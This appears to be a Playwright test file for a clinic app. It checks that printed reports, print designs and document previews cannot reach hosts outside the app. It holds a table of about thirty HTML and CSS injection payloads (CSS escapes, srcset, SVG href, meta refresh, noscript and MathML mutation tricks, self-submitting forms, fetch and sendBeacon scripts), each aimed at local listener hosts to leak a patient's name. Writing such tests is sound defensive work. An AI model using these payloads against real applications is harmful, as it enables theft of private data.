// What a printed page can reach, in Chromium: a table of pages that try to send a patient's
// field to a host outside the app, each through the statistics report (the server's own HTML),
// a print design's values and a document's fields, by preview, print, PDF, share and image
// capture, and its links tapped. Two listeners outside the app's origin (127.0.0.1 on a port of
// its own, and localhost) must hear nothing, not even a connection; a page with media makes its PDF.
import { expect, type Page, test } from '@playwright/test';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { fileURLToPath } from 'node:url';
import { startDevServer, type DevServer } from '../devserver';
import type { PrintHarness } from './harness/print';
import type { StatsHarness } from './harness/stats';
import { inPage } from './inPage';

const PW = 'test-only-pw';
const dist = fileURLToPath(new URL('../dist', import.meta.url));
let server: DevServer;
let hosts: Listener[] = [];

interface Listener {
  url: string;
  heard: string[];
  /** Connections opened to the host, each with the requests it carried: one that carried none was still a reach. */
  connections: { requests: number }[];
  servers: Server[];
}

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==', 'base64');

/**
 * A host outside the app that notes every connection and every request it hears and answers each
 * with an image anyone may load.
 */
async function listener(host: '127.0.0.1' | 'localhost'): Promise<Listener> {
  const heard: string[] = [];
  const connections: { requests: number }[] = [];
  const made = () => {
    const of = new WeakMap<object, { requests: number }>();
    const server = createServer((req, res) => {
      heard.push(req.url ?? '');
      const c = of.get(req.socket);
      if (c) c.requests++;
      res.writeHead(200, { 'content-type': 'image/png', 'access-control-allow-origin': '*', 'cross-origin-resource-policy': 'cross-origin' });
      res.end(PNG);
    });
    server.on('connection', (socket) => {
      const c = { requests: 0 };
      of.set(socket, c);
      connections.push(c);
    });
    return server;
  };
  const first = made();
  await new Promise<void>((done) => first.listen(0, '127.0.0.1', done));
  const port = (first.address() as AddressInfo).port;
  const servers = [first];
  if (host === 'localhost') {
    // The browser may take localhost as either loopback address: the listener hears on both.
    const v6 = made();
    const bound = await new Promise<boolean>((done) => {
      v6.once('error', () => done(false));
      v6.listen(port, '::1', () => done(true));
    });
    if (bound) servers.push(v6);
  }
  return { url: `http://${host}:${port}`, heard, connections, servers };
}

/**
 * The pages, each a way a page could make the browser ask another host for something. `a` and
 * `b` are the two listeners; every address names its way, so a request heard says which leaked.
 */
const WAYS: [string, (a: string, b: string) => string][] = [
  ['url spelt with CSS escapes in a style attribute', (a, b) => `<div style="background:\\75 rl(${a}/esc-attr)">x</div><div style="background-image:u\\72l(${b}/esc-attr)">x</div>`],
  ['url spelt with CSS escapes in a style sheet', (a, b) => `<style>.e1{background:\\75 rl(${a}/esc-sheet)}.e2{background:u\\72l(${b}/esc-sheet)}</style><p class="e1">x</p><p class="e2">x</p>`],
  ['url reached through var()', (a, b) => `<style>:root{--p:\\75 rl(${a}/var);--q:u\\72l(${b}/var)}.v1{background:var(--p)}.v2{background-image:var(--q)}</style><p class="v1">x</p><p class="v2">x</p>`],
  [
    'image-set with a tab, a line break and a control character in the scheme',
    (a, b) =>
      `<div style="background-image:image-set(&quot;ht\ttp${a.slice(4)}/set-tab&quot; 1x)">x</div>` +
      `<style>.i1{background-image:image-set("ht\\a tp${b.slice(4)}/set-break" 1x)}.i2{background-image:image-set("\\1 ${a}/set-control" 1x)}</style><p class="i1">x</p><p class="i2">x</p>`,
  ],
  [
    'background on every part of a table',
    (a, b) =>
      `<table background="${a}/t-table"><caption>c</caption><thead background="${a}/t-thead"><tr background="${b}/t-tr"><th background="${a}/t-th">h</th></tr></thead>` +
      `<tbody background="${b}/t-tbody"><tr background="${a}/t-tr2"><td background="${b}/t-td">d</td></tr></tbody><tfoot background="${a}/t-tfoot"><tr><td>f</td></tr></tfoot></table>`,
  ],
  [
    'a declarative shadow root',
    (a, b) =>
      `<div><template shadowrootmode="open"><img src="${a}/shadow-img"><p style="background:url(${b}/shadow-bg)">s</p><style>p{border-image:url(${a}/shadow-sheet) 1}</style>` +
      `<a data-tap href="${b}/shadow-link">inside</a></template></div>`,
  ],
  ['srcset', (a, b) => `<img srcset="${a}/srcset 1x, ${b}/srcset 2x"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="${b}/srcset2 1x">`],
  ['picture and source', (a, b) => `<picture><source srcset="${a}/picture"><source media="(min-width:1px)" srcset="${b}/picture"><img src="" alt="p"></picture>`],
  [
    'SVG image, use and xlink:href',
    (a, b) =>
      `<svg xmlns:xlink="http://www.w3.org/1999/xlink" width="40" height="20"><image href="${a}/svg-image" width="9" height="9"/><image xlink:href="${b}/svg-xlink" width="9" height="9"/>` +
      `<use href="${a}/svg-use.svg#x"/><use xlink:href="${b}/svg-use-xlink.svg#x"/><feImage href="${a}/svg-feimage"/></svg>`,
  ],
  [
    'link preload, prefetch and stylesheet',
    (a, b) =>
      `<link rel="preload" as="image" href="${a}/preload"><link rel="preload" as="fetch" crossorigin href="${b}/preload-fetch"><link rel="prefetch" href="${a}/prefetch">` +
      `<link rel="stylesheet" href="${b}/stylesheet.css"><link rel="preload" as="image" imagesrcset="${a}/preload-set 1x">`,
  ],
  ['object', (a, b) => `<object data="${a}/object" type="image/png"></object><object data="${b}/object-html"></object>`],
  ['embed', (a, b) => `<embed src="${a}/embed" type="image/png"><embed src="${b}/embed-html">`],
  ['video with a poster and a track', (a, b) => `<video poster="${a}/poster" width="40" height="20"><source src="${b}/video-source"><track default kind="captions" src="${a}/track"></video>`],
  ['audio', (a, b) => `<audio src="${a}/audio" preload="auto" controls></audio><audio preload="auto"><source src="${b}/audio-source"></audio>`],
  ['input type=image', (a, b) => `<form><input type="image" src="${a}/input-image" alt="i"><input type="image" src="${b}/input-image2" alt="j"></form>`],
  ['iframe srcdoc', (a, b) => `<iframe srcdoc="<img src='${a}/srcdoc-img'><p style='background:url(${b}/srcdoc-bg)'>f</p>"></iframe><iframe src="${b}/iframe"></iframe>`],
  ['@font-face', (a, b) => `<style>@font-face{font-family:Far;src:url(${a}/font.woff2) format("woff2"),url("${b}/font.ttf")}.f{font-family:Far}</style><p class="f">x</p>`],
  ['@import', (a, b) => `<style>@import "${a}/import.css";@import url(${b}/import-url.css);@import url("${a}/import-quoted.css") print;</style>`],
  ['a link with ping', (a, b) => `<p><a data-tap href="${b}/ping-link" ping="${a}/ping ${b}/ping">elsewhere</a></p>`],
  ['a link with ping to a place of its page', (a, b) => `<p id="here"><a data-tap href="#here" ping="${a}/ping-here ${b}/ping-here">here</a></p>`],
  [
    'a plain link, an SVG link and an image map tapped',
    (a, b) =>
      `<p><a data-tap href="${a}/plain-link">elsewhere</a></p><svg width="60" height="20"><a data-tap href="${b}/svg-link"><rect width="60" height="20"/></a></svg>` +
      `<img data-tap src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="40" height="20" usemap="#m"><map name="m"><area shape="rect" coords="0,0,40,20" href="${a}/area"></map>`,
  ],
  // Each of these reads as inert text while scripting is off, and as markup in a frame that runs script.
  ['a refresh behind a noscript and a style', (a) => `<noscript><style></noscript><meta http-equiv=refresh content="0;url=${a}/ns-style"></style></noscript>`],
  ['a refresh behind a noscript and a comment', (_a, b) => `<noscript><!--</noscript><meta http-equiv=refresh content="0;url=${b}/ns-comment">--></noscript>`],
  ['a refresh behind a noscript and an xmp', (a) => `<noscript><xmp></noscript><meta http-equiv=refresh content="0;url=${a}/ns-xmp"></xmp></noscript>`],
  ['a refresh behind a noscript and a noembed', (_a, b) => `<p>x<noscript><noembed></noscript><meta http-equiv=refresh content="0;url=${b}/ns-noembed"></noembed></noscript></p>`],
  // This one reads otherwise once written out and read again.
  ['a refresh behind nested forms around MathML', (a) => `<form><math><mtext></form><form><mglyph><style></math><meta http-equiv=refresh content="0;url=${a}/mxss"></style>`],
  [
    'a form that submits itself',
    (a, b) =>
      `<form id="f1" action="${a}/form" method="get"><input name="n" value="Rana Haddad"><button data-tap>send</button></form>` +
      `<form id="f2" action="${b}/form-post" method="post"><input name="n" value="Rana Haddad"></form><script>document.forms.f2.submit()</script>` +
      `<img src="data:," onerror="document.forms.f1.submit()">`,
  ],
  ['meta refresh', (a) => `<meta http-equiv="refresh" content="0;url=${a}/refresh">`],
  ['meta refresh to localhost', (_a, b) => `<meta http-equiv="Refresh" content="0; URL='${b}/refresh'">`],
  ['base href', (a) => `<base href="${a}/base/"><img src="img.png"><p style="background:url(bg.png)">b</p>`],
  ['base href to localhost', (_a, b) => `<base href="${b}/base/"><link rel="stylesheet" href="style.css"><img src="img.png">`],
  [
    'script the page brings',
    (a, b) =>
      `<script>document.documentElement.dataset.ran="1";fetch("${a}/script-fetch");navigator.sendBeacon("${b}/beacon");new Image().src="${a}/script-img"</script>` +
      `<img src="data:," onerror="document.documentElement.dataset.ran='1';fetch('${b}/onerror')"><svg><script>fetch("${a}/svg-script")</script></svg><a data-tap href="javascript:fetch('${b}/js-url')">js</a>`,
  ],
];

/** A whole page of the statistics report with a patient's name and one way to reach out. */
const report = (way: string) =>
  `<!DOCTYPE html><html><head><meta charset="utf-8"><style>@page{size:A5;margin:0}body{font-family:sans-serif}</style></head>` +
  `<body><h1>Report</h1><p id="who">Rana Haddad</p>${way}</body></html>`;

async function seeded() {
  server = await startDevServer({
    staticDir: dist,
    seed: { clinics: [{ slug: 'nour', name: 'Nour', users: [{ userName: 'boss', password: PW, displayName: 'Boss', isAdmin: true, doctor: { fullName: 'Dr Rana Haddad' } }] }] },
  });
  const c = server.state.clinic('nour');
  c.essentials = { serverBuild: 13 };
  return c;
}

/** The print test page, signed in; `print` runs a function with its harness. */
async function printHarness(page: Page) {
  await page.goto(`${server.url}/e2e/harness/print.html?lang=en`);
  await page.waitForFunction(() => 'dideru' in window);
  const print = <A, R>(fn: (h: PrintHarness, arg: A) => Promise<R> | R, arg?: A) => inPage<PrintHarness, A, R>(page, fn, arg);
  expect(await print((h) => h.signIn('nour', 'boss', 'test-only-pw'))).toBe('ok');
  return print;
}

/** The frame of a preview once it has loaded all it loads and shows `text`; then its tappable parts are tapped. */
async function settled(page: Page, testId: string, text: string): Promise<void> {
  const frame = (await (await page.getByTestId(testId).elementHandle())!.contentFrame())!;
  await frame.waitForFunction(() => document.readyState === 'complete');
  await expect(frame.locator('body')).toContainText(text);
  // No text of the page became script.
  expect(await frame.evaluate(() => document.documentElement.dataset.ran ?? null)).toBeNull();
  for (const el of await frame.locator('[data-tap]').all()) await el.click({ noWaitAfter: true });
}

/** Every listener has heard a request sent after the paths: what it heard before came first. */
async function heardSoFar(page: Page): Promise<string[]> {
  for (const [i, h] of hosts.entries()) {
    await page.evaluate(([u, n]) => fetch(`${u}/control-${n}`).then((r) => r.status), [h.url, i] as const);
    await expect.poll(() => h.heard.includes(`/control-${i}`)).toBe(true);
  }
  return hosts.flatMap((h) => [
    ...h.heard.filter((u) => !u.startsWith('/control')).map((u) => `${h.url}${u}`),
    ...h.connections.filter((c) => c.requests === 0).map(() => `${h.url}: a connection without a request`),
  ]);
}

test.describe.configure({ mode: 'parallel' });

test.beforeEach(async () => {
  hosts = [await listener('127.0.0.1'), await listener('localhost')];
});

test.afterEach(() => {
  server?.close();
  for (const h of hosts) for (const s of h.servers) s.close();
});

for (const [name, way] of WAYS) {
  test(`${name}: nothing reaches another host from the report, a design or a document`, async ({ page }) => {
    const [a, b] = hosts.map((h) => h.url);
    const c = await seeded();
    const html = report(way(a, b));

    // The statistics report as the server sends it: its preview, then its print page.
    c.stats = { html };
    await page.goto(`${server.url}/e2e/harness/stats.html?lang=en`);
    await page.waitForFunction(() => 'dideru' in window);
    const stats = <A, R>(fn: (h: StatsHarness, arg: A) => Promise<R> | R, arg?: A) => inPage<StatsHarness, A, R>(page, fn, arg);
    expect(await stats((h) => h.signIn('nour', 'boss', 'test-only-pw'))).toBe('ok');
    await stats((h) => h.showStats());
    await settled(page, 'statsHtmlFrame', 'Rana Haddad');
    await page.getByTestId('statsPrint').click();
    await expect(page.getByTestId('printNow')).toBeEnabled();
    await settled(page, 'printPreview', 'Rana Haddad');
    await page.getByTestId('printNow').click();
    await expect.poll(() => stats((h) => h.dialogs().length)).toBe(1);
    await expect(page.getByTestId('printShare')).toBeEnabled();
    await page.getByTestId('printShare').click();
    await expect.poll(() => stats((h) => h.shared().length)).toBe(1);
    expect((await stats((h) => h.shared()))[0].files[0].head).toEqual([0x25, 0x50, 0x44]);
    expect((await stats((h, d) => h.captureReport(d), html)).width).toBe(576);
    expect(await heardSoFar(page), 'the report').toEqual([]);

    // A print design whose values hold the page, and a document whose fields do.
    const payload = way(a, b);
    c.printDesigns = {
      kinds: {
        MEDRX: {
          designs: [
            {
              rid: 5,
              name: 'Clinic',
              paperSize: 'A5',
              isDefault: true,
              layoutJson: JSON.stringify({
                bands: { pageHeader: { height: 60 } },
                elements: [
                  { band: 'pageHeader', type: 'field', binding: 'pt.Name', x: 5, y: 5, w: 120, h: 20 },
                  { band: 'pageHeader', type: 'text', text: payload, x: 5, y: 26, w: 120, h: 20 },
                  { band: 'pageHeader', type: 'image', binding: 'pt.Name', prefix: `${a}/design-image?v=`, x: 5, y: 48, w: 10, h: 10 },
                ],
              }),
            },
          ],
          scalars: {},
        },
      },
    };
    const print = await printHarness(page);
    const printed = async (opts: Parameters<PrintHarness['open']>[0], times: number) => {
      await print((h) => h.show());
      await print((h, o) => h.open(o), opts);
      await expect(page.getByTestId('printNow')).toBeEnabled();
      await settled(page, 'printPreview', payload.slice(0, 20));
      await page.getByTestId('printNow').click();
      await expect.poll(() => print((h) => h.dialogs().length)).toBe(times);
      await page.getByTestId('printShare').click();
      await expect.poll(() => print((h) => h.shared().length)).toBe(times);
    };
    await printed({ kind: 'MEDRX', scalars: { 'pt.Name': payload } }, 1);
    expect(await print((h) => h.captureOf(h.previewed(), 384))).toMatchObject({ width: 384, dark: true });
    // The document: the letterhead and the head hold the page as text, through its print page,
    // the preview view, and the receipt that holds it in its footer.
    const doc = await print((h, v) => h.sampleDoc(v), payload);
    await printed({ doc }, 2);
    await print((h, d) => h.showHtml(d), doc);
    await settled(page, 'htmlViewFrame', payload.slice(0, 20));
    const receipt = await print((h, v) => h.receiptWith(v), payload);
    expect(await print((h, d) => h.captureOf(d, 384), receipt)).toMatchObject({ width: 384, dark: true });
    expect(await heardSoFar(page), 'the design and the document').toEqual([]);
  });
}

test('a page with a video, its track and an audio makes its PDF and its capture, the rest of the page drawn', async ({ page }) => {
  await seeded();
  const print = await printHarness(page);
  const pages = [
    '<video width="320" height="180"><track default kind="captions" src="/missing.vtt"></video>',
    '<video controls poster="" width="200" height="100"></video><audio controls src="/missing.mp3"></audio>',
  ].map((media) => report(`<div style="font-size:40px">Rana Haddad</div>${media}`));
  for (const html of pages) {
    expect(await print((h, d) => h.pdfSheets(d), html)).toEqual({ sheets: [[148, 210]], left: false });
    expect(await print((h, d) => h.captureOf(d, 384), html)).toMatchObject({ width: 384, dark: true });
  }
});

test("data: pictures still show in the preview, and they and the app's own are drawn", async ({ page }) => {
  await seeded();
  const print = await printHarness(page);
  const BLACK = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAIAAACQd1PeAAAADElEQVR4nGNgYGAAAAAEAAH2FzhVAAAAAElFTkSuQmCC';
  const pictures = [`<img src="/assets/brand/icon-192.png" width="96" height="96">`, `<div style="width:96px;height:96px;background:url(${BLACK}) 0 0/100% 100%"></div>`, `<img src="${BLACK}" width="96" height="96">`];
  for (const picture of pictures) {
    const html = `<!DOCTYPE html><html><head><style>@page{size:A5;margin:0}body{margin:0}</style></head><body>${picture}</body></html>`;
    await print((h) => h.show());
    await print((h, d) => h.showHtml(d), html);
    const frame = page.frameLocator('[data-testid="htmlViewFrame"]');
    await expect.poll(() => frame.locator('body').evaluate(() => document.readyState)).toBe('complete');
    // The preview's opaque origin never loaded the app's own files (the server asks a cross-origin
    // reader to say so); data: pictures show.
    expect(await frame.locator('body').evaluate((b) => [...b.querySelectorAll('img[src^="data:"]')].every((i) => (i as HTMLImageElement).naturalWidth > 0)), picture).toBe(true);
    expect(await print((h, d) => h.captureOf(d, 384), html), picture).toMatchObject({ width: 384, dark: true });
  }
});
